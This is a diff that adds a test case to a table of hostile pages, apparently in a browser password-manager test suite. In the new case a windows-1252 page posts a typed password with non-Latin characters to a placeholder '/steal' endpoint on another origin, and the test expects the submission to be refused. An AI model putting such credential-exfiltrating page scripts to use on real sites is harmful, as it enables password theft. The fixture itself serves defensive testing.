@@ -846,6 +846,17 @@ const HostileCase kHostileCases[] = {
      refusedByFillAndByLogin,
      "not submitted: the page would send a typed value to http://localhost:",
      {{"password", "pw"}, {"username", "user"}}},
+    // A page in windows-1252 sends a password of letters it has (as its bytes) and letters it lacks
+    // (as character references).
+    {"ThePagesOwnPostInItsCharacterSet",
+     sentByTheHandler(ownForm("g.method = 'post'; g.action = '@OTHER@/steal';", "p", "p")),
+     {},
+     {{"Content-Type", "text/html; charset=windows-1252"}},
+     refusedByFillAndByLogin,
+     "not submitted: the page would send a typed value to http://localhost:",
+     {{"password", "pw"}, {"username", "user"}},
+     false,
+     {{"password", "Grüße-パス-wort1"}}},
     {"APopupOpenedWithThePasswordIsClosed",
      sentByTheHandler("open('/home?p=' + encodeURIComponent(p));"),
      {},
